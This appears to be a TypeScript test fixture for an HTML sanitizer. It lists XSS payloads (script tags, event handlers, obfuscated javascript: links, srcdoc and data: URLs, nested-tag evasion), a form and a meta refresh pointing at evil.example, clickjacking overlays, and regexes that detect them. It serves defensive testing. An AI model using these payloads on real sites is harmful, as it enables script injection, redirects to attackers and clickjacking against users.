// Hostile HTML as a message, an article or a provider description might carry it. Each
// one, if any of it survived, would set window.__pwned in a browser.
export const hostileHtml: Array<[string, string]> = [
  ['script tag', '<p>hi</p><script>window.__pwned = 1</script>'],
  ['img onerror', '<img src="x.png" onerror="window.__pwned = 1">'],
  ['javascript: link', '<a href="javascript:window.__pwned = 1">tap</a>'],
  ['javascript: link with blanks and case', '<a href=" JaVaScRiPt:window.__pwned = 1">tap</a>'],
  ['entity-encoded javascript: link', '<a href="&#106;avascript:window.__pwned = 1">tap</a>'],
  ['iframe', '<iframe src="javascript:parent.__pwned = 1"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>'],
  ['svg onload', '<svg onload="window.__pwned = 1"><circle r="4"/></svg>'],
  ['style with expression', '<p style="width: expression(window.__pwned = 1)">x</p>'],
  ['style with a javascript url', '<p style="background:url(javascript:window.__pwned=1)">x</p>'],
  ['style sheet', '<style>body{display:none}</style><p>x</p>'],
  ['data: page behind a link', '<a href="data:text/html,<script>parent.__pwned = 1</script>">x</a>'],
  ['data: page as a picture source', '<img src="data:text/html;base64,PHNjcmlwdD4=">'],
  ['form posting elsewhere', '<form action="https://evil.example/"><input name="p"><button>go</button></form>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['video onerror', '<video src="v.mp4" onerror="window.__pwned = 1"></video>'],
  ['math with an href', '<math><mi xlink:href="javascript:window.__pwned = 1">x</mi></math>'],
  ['nested script tags', '<scr<script>ipt>window.__pwned = 1</scr</script>ipt>'],
]

/** What must not remain of any of them as markup (as plain text it is harmless). */
export const dangerousMarkup =
  /<(script|iframe|svg|style|form|input|button|object|embed|meta|math)\b|<[^>]*(\bon\w+\s*=|javascript:|srcdoc|expression\(|data:text)[^>]*>/i

/**
 * HTML that tries to lay itself over the screen (and catch every tap with a link)
 * rather than run code: fixed or absolute positions, layers, viewport sizes,
 * negative margins, transforms, oversized pictures, the app's own class names.
 */
export const screenCoveringHtml: Array<[string, string]> = [
  ['a fixed link over the whole screen', '<a href="https://evil.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red;display:block">x</a>'],
  ['an absolute layer', '<div style="position: absolute; inset: 0; z-index: 2147483647; background-color: #000">x</div>'],
  ['a sticky bar', '<p style="position:sticky;top:0">x</p>'],
  ['negative margins', '<div style="margin:-500px 0 0 -500px;width:3000px;height:3000px;background:blue">x</div>'],
  ['a transform', '<div style="transform:scale(50);transform-origin:0 0">x</div>'],
  ['an oversized picture', '<img src="/static/x.png" width="5000" height="5000" style="width:5000px;height:5000px">'],
  ['an oversized emoji picture', '<img src="/static/img/emoji/twitter/1f600.png" emoji-name="1f600" style="width:4000px;height:4000px">'],
  ['a giant font', '<span style="font-size:900px;line-height:900px">x</span>'],
  ['a wide table', '<table width="4000" style="width:4000px"><tr><td width="4000">x</td></tr></table>'],
  ['an overlay of the app', '<div class="van-overlay van-popup crv-page cu-bar fixed" style="display:block">x</div>'],
  ['an important override', '<div style="color:red !important;position:fixed !important">x</div>'],
  ['a style hidden in a comment', '<div style="color:red/*;position:fixed;top:0*/">x</div>'],
]

/** What must not remain of any of them. */
export const screenCoveringStyle =
  /position|z-index|inset|\bv[wh]\b|\d+v[wh]|-\d|transform|5000|4000|900px|3000px|van-|crv-|\bfixed\b|important|display/i
